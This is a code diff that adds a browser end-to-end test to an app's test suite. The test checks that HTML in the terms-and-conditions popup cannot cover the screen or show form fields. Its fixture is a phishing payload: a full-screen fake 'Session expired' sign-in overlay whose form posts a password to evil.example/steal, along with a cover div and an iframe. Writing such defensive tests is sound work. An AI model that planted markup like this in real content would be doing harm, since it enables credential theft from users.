@@ -220,6 +220,40 @@ async function visit(page: Page, w: Watch, state: string, address: string) {
   await w.settle(state, !PICTURES_ONLY.has(state))
 }
 
+describe('markup of the service', () => {
+  it('draws nothing over the app: a terms text dressed as a sign-in box stays a text inside its box', async () => {
+    const { page } = t
+    const fake =
+      '<p class="kept">Our terms</p><div style="position:fixed;inset:0;z-index:99999;background:#fff;width:100vw;height:100vh"><h2>Session expired</h2><p>Please sign in again</p>' +
+      '<form action="https://evil.example/steal"><input type="password" name="p" placeholder="Password"><button>Sign in</button></form></div>' +
+      '<div style="position:absolute;top:0;left:0;width:100dvw;height:100dvh;transform:translate(-10px,-10px)">cover</div><iframe></iframe>'
+    await page.route(`**${API}/GetTermsConditions`, (route) =>
+      route.fulfill({ json: { Status: { ResponseCode: 200 }, Terms_Conditions: { Android_HtmlContent: fake, VideoContent: '', BVideoContent: '' } } }),
+    )
+    await signInAs(page, 'client.demo@example.com', { terms: false })
+    await go(page, '#/customer/NewsFeeds')
+    const text = page.locator('.terms-popup__text')
+    await text.locator('.kept').waitFor()
+    const drawn = await text.evaluate((box) => {
+      const outer = box.getBoundingClientRect()
+      const out: string[] = []
+      for (const el of Array.from(box.querySelectorAll('*'))) {
+        const style = getComputedStyle(el)
+        const r = el.getBoundingClientRect()
+        if (style.position === 'fixed' || style.position === 'absolute' || style.position === 'sticky') out.push(`${el.tagName} is ${style.position}`)
+        // Wrapped text may run below the box, where the popup scrolls; never beside or above it.
+        if (r.width > 0 && (r.left < outer.left - 1 || r.right > outer.right + 1 || r.top < outer.top - 1)) out.push(`${el.tagName} leaves the box`)
+        if (/^(INPUT|BUTTON|FORM|SELECT|TEXTAREA|IFRAME)$/.test(el.tagName)) out.push(`${el.tagName} is there`)
+      }
+      return { out, text: box.textContent }
+    })
+    expect(drawn.out).toEqual([])
+    // The words stay, as words of the terms.
+    expect(drawn.text).toContain('Please sign in again')
+    await expect(page.locator('input[type="password"]').count()).resolves.toBe(0)
+  })
+})
+
 describe('script payloads in every shown field', () => {
   it('run nowhere on the customer\'s screens, the registration and the terms', { timeout: 120_000 }, async () => {
     const { page } = t
